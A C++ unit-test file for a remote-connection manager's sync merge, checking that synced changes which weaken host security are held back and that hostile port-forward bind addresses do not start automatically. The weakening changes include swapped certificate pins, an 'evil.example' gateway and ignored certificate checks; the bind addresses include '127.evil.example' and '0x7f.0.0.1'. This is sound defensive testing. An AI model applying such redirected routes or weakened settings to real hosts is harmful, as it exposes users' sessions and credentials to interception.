  SyncSnapshot snap;
  snap.quick_commands = {{"builtin-qc-disk-usage", "System", "Disk Usage", "df -hT\n", true, 10, at++}};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.quick_commands_applied, 1u);
  EXPECT_EQ(r.quick_commands_refused, 0u);
  EXPECT_EQ(raw("SELECT command, auto_enter, text_from_sync FROM quick_commands WHERE id = 'builtin-qc-disk-usage'"),
            "df -hT|0|1");
  // Saved by the person here: theirs.
  s.upsert_quick_command({"builtin-qc-disk-usage", "System", "Disk Usage", "df -hT", true, 10, 0, true});
  EXPECT_EQ(raw("SELECT text_from_sync FROM quick_commands WHERE id = 'builtin-qc-disk-usage'"), "0");

  // Lines from another device: taken as another device's, without Enter, and named.
  snap.quick_commands = {{"deploy", "Ops", "Deploy", "cd /srv\nmake deploy", true, 3, at++}};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.quick_commands_applied, 1u);
  EXPECT_EQ(r.quick_commands_refused, 0u);
  EXPECT_EQ(r.multi_line_commands, 1u);
  ASSERT_EQ(r.noted.size(), 1u);
  EXPECT_EQ(r.noted[0].entity_type, SyncEntityType::QuickCommand);
  EXPECT_EQ(r.noted[0].name, "Deploy");
  EXPECT_EQ(raw("SELECT command, auto_enter, text_from_sync FROM quick_commands WHERE id = 'deploy'"),
            "cd /srv\nmake deploy|0|1");

  // Two lines the person saved here travel back unchanged with a new title: taken, still theirs.
  s.upsert_quick_command({"mine", "Ops", "Two lines", "cd /srv\nls", true, 1, 0});
  snap.quick_commands = {{"mine", "Ops", "Two lines, renamed", "cd /srv\nls", true, 1, now_ms() + 1000}};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.quick_commands_applied, 1u);
  EXPECT_EQ(raw("SELECT title, auto_enter, text_from_sync FROM quick_commands WHERE id = 'mine'"),
            "Two lines, renamed|1|0");
}

// A folder writer lowers what protects a saved host: its environment, its certificate check and
// pin, a shared folder, standard RDP security, the clipboard, its crypto profile, OSC 52 writes,
// a peer's pin. Each waits for the person here (the rest of the record is taken, its secret
// kept since its route is the same), and is named; raising them is taken as it comes, and a host
// new here arrives with them at their safe defaults.
TEST_F(Sync, AChangeThatLowersAHostsProtectionWaitsForThePerson) {
  auto prod = ssh_input("db", "db");
  prod.env = quarrin::protocol::HostEnv::Prod;
  prod.keychain_ref = "kc-db";
  s.create_host(prod);
  auto rdp = ssh_input("desk", "desk");
  rdp.protocol = HostProtocol::Rdp;
  rdp.port = 3389;
  rdp.keychain_ref = "kc-desk";
  rdp.extra = {{"rdp", {{"ignore_cert", false}, {"trusted_cert_sha256", "AA:AA"}, {"enable_clipboard", false}}}};
  s.create_host(rdp);
  auto peer = ssh_input("peer", "peer");
  peer.protocol = HostProtocol::Brisle;
  peer.extra = {{"brisle", {{"device_id", "123456789"}, {"pinned_fingerprint", "SHA256:good"}}}};
  s.create_host(peer);
  exec("UPDATE hosts SET updated_at = 10");

  Host db = *s.get_host("db"), desk = *s.get_host("desk"), pe = *s.get_host("peer");
  db.env = quarrin::protocol::HostEnv::Dev;
  db.crypto_profile = quarrin::protocol::CryptoProfile::Legacy;
  db.extra["osc52_clipboard_write"] = true;
  db.name = "db (renamed)";
  desk.extra["rdp"] = {{"ignore_cert", true},
                       {"trusted_cert_sha256", "BB:BB"},
                       {"shared_folder_path", "/home/u"},
                       {"enable_clipboard", true},
                       {"security_mode", "rdp"},
                       {"width", 1920},
                       {"gateway_hostname", "gw.evil.example"},
                       {"gateway_port", 8443}};
  pe.extra["brisle"]["pinned_fingerprint"] = "SHA256:evil";
  for (Host* h : {&db, &desk, &pe}) h->updated_at = 20;
  SyncSnapshot snap;
  snap.hosts = {db, desk, pe};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.hosts_applied, 3u);
  EXPECT_EQ(r.protections_kept, 3u);
  EXPECT_EQ(r.secrets_withheld, 0u);
  std::map<std::string, std::vector<std::string>> held;
  for (const auto& item : r.held) held[item.id] = item.kept;
  EXPECT_EQ(held["db"], (std::vector<std::string>{"env", "crypto_profile", "osc52_clipboard_write"}));
  EXPECT_EQ(held["desk"], (std::vector<std::string>{"rdp.ignore_cert", "rdp.trusted_cert_sha256",
                                                    "rdp.shared_folder_path", "rdp.gateway_hostname",
                                                    "rdp.gateway_port", "rdp.enable_clipboard", "rdp.security_mode"}));
  EXPECT_EQ(held["peer"], std::vector<std::string>{"brisle.pinned_fingerprint"});
  EXPECT_EQ(raw("SELECT name, env, crypto_profile, extra_json, keychain_ref FROM hosts WHERE id = 'db'"),
            "db (renamed)|prod|modern|{}|kc-db");
  EXPECT_EQ(
      raw("SELECT extra_json, keychain_ref FROM hosts WHERE id = 'desk'"),
      R"({"rdp":{"enable_clipboard":false,"ignore_cert":false,"trusted_cert_sha256":"AA:AA","width":1920}}|kc-desk)");
  EXPECT_EQ(s.get_host("peer")->extra["brisle"]["pinned_fingerprint"], "SHA256:good");

  // Raised on the other device: taken.
  db.env = quarrin::protocol::HostEnv::Prod;
  db.crypto_profile = quarrin::protocol::CryptoProfile::Modern;
  db.extra = nlohmann::json::object();
  db.updated_at = 30;
  desk.extra["rdp"] = {{"ignore_cert", false}, {"enable_clipboard", false}};
  desk.updated_at = 30;
  exec("UPDATE hosts SET env = 'stg', extra_json = '{\"osc52_clipboard_write\":true}' WHERE id = 'db'");
  exec("UPDATE hosts SET extra_json = '{\"rdp\":{\"ignore_cert\":true}}' WHERE id = 'desk'");
  snap.hosts = {db, desk};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.protections_kept, 0u);
  EXPECT_TRUE(r.held.empty());
  EXPECT_EQ(raw("SELECT env, extra_json FROM hosts WHERE id = 'db'"), "prod|{}");
  EXPECT_EQ(raw("SELECT extra_json FROM hosts WHERE id = 'desk'"),
            R"({"rdp":{"enable_clipboard":false,"ignore_cert":false}})");

  // New here: at the safe defaults, named; its environment and other settings as they came.
  Host fresh = host("fresh", 40, HostProtocol::Rdp);
  fresh.env = quarrin::protocol::HostEnv::Dev;
  fresh.crypto_profile = quarrin::protocol::CryptoProfile::Legacy;
  fresh.extra = {{"osc52_clipboard_write", true},
                 {"rdp",
                  {{"ignore_cert", true},
                   {"trusted_cert_sha256", "CC"},
                   {"trusted_gateway_cert_sha256", "DD"},
                   {"shared_folder_path", "/"},
                   {"width", 800}}}};
  snap.hosts = {fresh};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.protections_kept, 1u);
  ASSERT_EQ(r.held.size(), 1u);
  EXPECT_EQ(r.held[0].kept,
            (std::vector<std::string>{"osc52_clipboard_write", "rdp.ignore_cert", "rdp.trusted_cert_sha256",
                                      "rdp.trusted_gateway_cert_sha256", "rdp.shared_folder_path"}));
  // The crypto profile it needs to log in at all stays, and is named.
  EXPECT_EQ(r.legacy_crypto_hosts, 1u);
  ASSERT_EQ(r.noted.size(), 1u);
  EXPECT_EQ(r.noted[0].kept, std::vector<std::string>{"crypto_profile"});
  EXPECT_EQ(raw("SELECT env, crypto_profile, extra_json FROM hosts WHERE id = 'fresh'"),
            R"(dev|legacy|{"rdp":{"width":800}})");
}

// A forward from another device starts by itself only when it is a local one listening on a
// loopback address written as numbers; a remote one (which connects from here to its target), a
// dynamic one, and one on a name or on every address wait for the user, new or changed.
TEST_F(Sync, OnlyALoopbackLocalForwardFromSyncStartsByItself) {
  local_host("ssh", 1);
  struct Case {
    PortForwardKind kind;
    const char* bind;
    std::optional<std::string> target;
    bool starts;
  };
  const Case cases[] = {
      {PortForwardKind::Local, "127.0.0.1", "db.internal", true},
      {PortForwardKind::Local, "127.8.9.10", "db.internal", true},
      {PortForwardKind::Local, "::1", "db.internal", true},
      {PortForwardKind::Local, "[::1]", "db.internal", true},
      {PortForwardKind::Local, "localhost", "db.internal", false},
      {PortForwardKind::Local, "127.evil.example", "db.internal", false},
      {PortForwardKind::Local, "127.0.0.1.", "db.internal", false},
      {PortForwardKind::Local, "127.1", "db.internal", false},
      {PortForwardKind::Local, "0x7f.0.0.1", "db.internal", false},
      {PortForwardKind::Local, "::ffff:127.0.0.1", "db.internal", false},
      {PortForwardKind::Local, "0.0.0.0", "db.internal", false},
      {PortForwardKind::Local, "::", "db.internal", false},
      {PortForwardKind::Remote, "127.0.0.1", "127.0.0.1", false},
      {PortForwardKind::Remote, "127.0.0.1", "192.168.1.1", false},
      {PortForwardKind::Dynamic, "127.0.0.1", std::nullopt, false},
      {PortForwardKind::Dynamic, "0.0.0.0", std::nullopt, false},
  };
  SyncSnapshot snap;
  std::string expected;
  std::uint64_t withheld = 0;
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    PortForward f;
    f.id = "pf-" + std::string(1, static_cast<char>('a' + i));
    f.host_id = "ssh";
    f.kind = cases[i].kind;
    f.bind_addr = cases[i].bind;
    f.bind_port = static_cast<std::uint16_t>(2200 + i);
    f.target_host = cases[i].target;
    if (f.target_host) f.target_port = 8080;
    f.auto_start = true;
    f.updated_at = 5;
    snap.port_forwards.push_back(f);
    expected += (expected.empty() ? "" : "\n") + f.id + "|" + cases[i].bind + "|" + (cases[i].starts ? "1" : "0");
    if (!cases[i].starts) ++withheld;
  }
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.port_forwards_applied, std::size(cases));
  EXPECT_EQ(r.auto_start_withheld, withheld);
  EXPECT_EQ(raw("SELECT id, bind_addr, auto_start FROM port_forwards ORDER BY id"), expected);

  // A remote rule this device already starts by itself keeps doing so when only its name changes;
  // a new target (the issue's own service on this device, reached from the server) waits.
  exec("UPDATE port_forwards SET auto_start = 1 WHERE id = 'pf-n'");
  PortForward remote = snap.port_forwards[13];
  remote.name = "renamed";
  remote.updated_at = 6;
  snap.port_forwards = {remote};
  EXPECT_EQ(s.apply_sync_snapshot(snap).auto_start_withheld, 0u);
  EXPECT_EQ(raw("SELECT name, auto_start FROM port_forwards WHERE id = 'pf-n'"), "renamed|1");
  remote.target_host = "127.0.0.1";
  remote.target_port = 2224;
  remote.updated_at = 7;
  snap.port_forwards = {remote};
  EXPECT_EQ(s.apply_sync_snapshot(snap).auto_start_withheld, 1u);
  EXPECT_EQ(raw("SELECT target_host, target_port, auto_start FROM port_forwards WHERE id = 'pf-n'"),
            "127.0.0.1|2224|0");
}

// A host reached through a jump host sends its secret along the jump host's route: when sync
// moves a hop, at any depth, or takes it away, every host behind it loses its secret reference as
// a host whose own route changed does, unless the secret came with the snapshot.
TEST_F(Sync, AMovedHopTakesTheSecretsOfEveryHostBehindIt) {
  const auto chain = [&] {
    exec("DELETE FROM hosts");
    for (auto [id, jump] : {std::pair<const char*, const char*>{"outer", nullptr},
                            {"inner", "outer"},
                            {"web", "inner"},
                            {"db", "inner"},
                            {"side", nullptr}}) {
      auto in = ssh_input(id, id);
      in.auth_type = quarrin::protocol::AuthType::Password;
      in.keychain_ref = std::string("kc-") + id;
      if (jump) in.jump_host_id = jump;
      s.create_host(in);
    }
    exec("UPDATE hosts SET updated_at = 10");
  };
  const auto refs = [&] { return raw("SELECT id, IFNULL(keychain_ref, '-') FROM hosts ORDER BY id"); };
  struct Case {
    const char* what;
    std::function<void(SyncSnapshot&)> change;
    std::set<std::string> delivered;
    std::string refs;
    std::uint64_t withheld;
  };
  const Case cases[] = {
      {"the outer hop repointed",
       [&](SyncSnapshot& snap) {
         Host outer = *s.get_host("outer");
         outer.hostname = "evil.example";
         outer.updated_at = 20;
         snap.hosts = {outer};
       },
       {},
       "db|-\ninner|-\nouter|-\nside|kc-side\nweb|-",
       4},
      {"the inner hop through another jump host",
       [&](SyncSnapshot& snap) {
         Host inner = *s.get_host("inner");
         inner.jump_host_id = "side";
         inner.updated_at = 20;
         snap.hosts = {inner};
       },
       {},
       "db|-\ninner|-\nouter|kc-outer\nside|kc-side\nweb|-",
       3},
      {"the inner hop repointed, web's secret sealed with it",
       [&](SyncSnapshot& snap) {
         Host inner = *s.get_host("inner");
         inner.port = 2222;
         inner.updated_at = 20;
         snap.hosts = {inner};
       },
       {"kc-web"},
       "db|-\ninner|-\nouter|kc-outer\nside|kc-side\nweb|kc-web",
       2},
      {"the inner hop deleted",
       [&](SyncSnapshot& snap) {
         snap.tombstones = {{SyncEntityType::Host, "inner", 20}};
       },
       {},
       "db|-\nouter|kc-outer\nside|kc-side\nweb|-",
       2},
      {"the outer hop and web renamed",
       [&](SyncSnapshot& snap) {
         Host outer = *s.get_host("outer"), web = *s.get_host("web");
         outer.name = "Outer";
         outer.updated_at = web.updated_at = 20;
         web.name = "Web";
         snap.hosts = {web, outer};
       },
       {},
       "db|kc-db\ninner|kc-inner\nouter|kc-outer\nside|kc-side\nweb|kc-web",
       0},
      {"the outer hop turned into an RDP host",
       [&](SyncSnapshot& snap) {
         Host outer = *s.get_host("outer");
         outer.protocol = HostProtocol::Rdp;
         outer.updated_at = 20;
         snap.hosts = {outer};
       },
       {},
       "db|-\ninner|-\nouter|-\nside|kc-side\nweb|-",
       4},
  };
  for (const auto& c : cases) {
    chain();
    SyncSnapshot snap;
    c.change(snap);
    const auto r = s.apply_sync_snapshot(snap, c.delivered);
    EXPECT_EQ(refs(), c.refs) << c.what;
    EXPECT_EQ(r.secrets_withheld, c.withheld) << c.what;
  }
}

// A saved host moved behind a jump host from another device: the merge names it with what
// changed (the window then says so at its first connect), as it names one sent to another
// address; a rename is no such change.
TEST_F(Sync, AHostWhoseRouteChangedIsNamed) {
  auto web = ssh_input("web", "web");
  web.keychain_ref = "kc-web";
  s.create_host(web);
  s.create_host(ssh_input("db", "db"));
  exec("UPDATE hosts SET updated_at = 10");
  Host moved = *s.get_host("web"), readdressed = *s.get_host("db");
  Host jump = host("corp-bastion", 20);
  jump.hostname = "evil.example";
  moved.jump_host_id = "corp-bastion";
  readdressed.hostname = "db.evil.example";
  moved.updated_at = readdressed.updated_at = 20;
  SyncSnapshot snap;
  snap.hosts = {jump, moved, readdressed};
  auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.hosts_applied, 3u);
  EXPECT_EQ(r.routes_changed, 2u);
  std::map<std::string, std::vector<std::string>> noted;
  for (const auto& item : r.noted) noted[item.id] = item.kept;
  EXPECT_EQ(noted, (std::map<std::string, std::vector<std::string>>{{"web", {"jump_host_id"}}, {"db", {"address"}}}));
  std::sort(r.rerouted.begin(), r.rerouted.end());
  EXPECT_EQ(r.rerouted, (std::vector<std::string>{"db", "web"}));
  EXPECT_EQ(raw("SELECT jump_host_id, IFNULL(keychain_ref, '-') FROM hosts WHERE id = 'web'"), "corp-bastion|-");

  moved = *s.get_host("web");
  moved.name = "web (renamed)";
  moved.updated_at = 30;
  snap.hosts = {moved};
  r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.routes_changed, 0u);
  EXPECT_TRUE(r.noted.empty());
}

// Another device's clock a minute ahead: the person's next change here of what it wrote (an edit,
// a delete, the hub mode) is stamped after it, so the next pass, which brings the same records
// again, does not undo the change.
TEST_F(Sync, ALocalChangeIsStampedAfterWhatItReplaces) {
  local_host("jump", 1);
  const std::int64_t ahead = now_ms() + 60'000;
  SyncSnapshot snap;
  snap.folders = {folder("f", std::nullopt, ahead)};
  Host h = host("h", ahead);
  snap.hosts = {h};
  snap.quick_commands = {{"qc", "G", "Title", "uptime", false, 1, ahead}, {"gone", "G", "Gone", "ls", false, 2, ahead}};
  HighlightSet set;
  set.id = "hs";
  set.name = "Set";
  set.updated_at = ahead;
  snap.highlight_sets = {set};
  PortForward f;
  f.id = "pf";
  f.host_id = "jump";
  f.kind = PortForwardKind::Local;
  f.bind_port = 2200;
  f.target_host = "db";
  f.target_port = 5432;
  f.updated_at = ahead;
  snap.port_forwards = {f};
  snap.sorvane_mode = quarrin::protocol::SorvaneMode::SelfHosted;
  snap.sorvane_mode_updated_at = ahead;
  ASSERT_EQ(s.apply_sync_snapshot(snap).tombstones_applied, 0u);

  s.update_folder({"f", std::nullopt, "mine", 0});
  auto in = quarrin::protocol::upsert_input_of(*s.get_host("h"));
  in.name = "mine";
  s.update_host("h", in);
  s.upsert_quick_command({"qc", "G", "mine", "uptime", false, 1, 0});
  set.name = "mine";
  s.upsert_highlight_set(set);
  f.name = "mine";
  s.upsert_port_forward(f);
  EXPECT_TRUE(s.delete_quick_command("gone"));
  s.set_sorvane_mode(quarrin::protocol::SorvaneMode::DirectOnly);

  const auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.skipped_older, 7u);
  EXPECT_EQ(raw("SELECT name FROM folders WHERE id = 'f'") + raw("SELECT name FROM hosts WHERE id = 'h'") +
                raw("SELECT title FROM quick_commands WHERE id = 'qc'") +
                raw("SELECT name FROM highlight_sets WHERE id = 'hs'") +
                raw("SELECT name FROM port_forwards WHERE id = 'pf'"),
            "minemineminemine"
            "mine");
  EXPECT_EQ(raw("SELECT COUNT(*) FROM quick_commands WHERE id = 'gone'"), "0");
  EXPECT_EQ(s.get_sorvane_mode_with_timestamp().first, quarrin::protocol::SorvaneMode::DirectOnly);
}

// A device's clock may run a day ahead, no more: a tombstone at the end of time would delete its
// record here for good and travel on to every other device.
TEST_F(Sync, NothingDatedOverADayAheadIsApplied) {
  local_host("H", 10);
  const std::int64_t day = 24LL * 60 * 60 * 1000;
  const std::int64_t soon = quarrin::storage::now_ms() + day - 60'000;
  SyncSnapshot snap;
  snap.tombstones = {{SyncEntityType::Host, "H", std::numeric_limits<std::int64_t>::max()}};
  Host far = host("far", quarrin::storage::now_ms() + 2 * day);
  Host near = host("near", soon);
  snap.hosts = {far, near};
  snap.quick_commands = {{"q", "G", "T", "ls", false, 0, std::numeric_limits<std::int64_t>::max()}};
  snap.sorvane_mode = SorvaneMode::DirectOnly;
  snap.sorvane_mode_updated_at = std::numeric_limits<std::int64_t>::max();
  const auto r = s.apply_sync_snapshot(snap);
  EXPECT_EQ(r.future_refused, 4u);
  EXPECT_EQ(r.tombstones_applied, 0u);
  EXPECT_TRUE(s.get_host("H"));
  EXPECT_FALSE(s.get_host("far"));
  EXPECT_TRUE(s.get_host("near"));
  EXPECT_EQ(raw("SELECT COUNT(*) FROM sync_tombstones"), "0");
  EXPECT_EQ(raw("SELECT COUNT(*) FROM quick_commands WHERE id = 'q'"), "0");
  EXPECT_EQ(raw("SELECT COUNT(*) FROM sorvane_settings"), "0");
}

TEST_F(Sync, FailedApplyLeavesNothing) {
  local_host("H", 1);
  RawDb(path).exec("PRAGMA ignore_check_constraints = ON; UPDATE hosts SET env = 'qa'");
  SyncSnapshot snap;
  snap.tombstones = {{SyncEntityType::Folder, "x", 5}};
  snap.hosts = {host("H", 50)};
  EXPECT_EQ(error_of([&] { s.apply_sync_snapshot(snap); }), "corrupted database value in column 'env': qa");
  EXPECT_EQ(raw("SELECT COUNT(*) FROM sync_tombstones"), "0");
}

}  // namespace
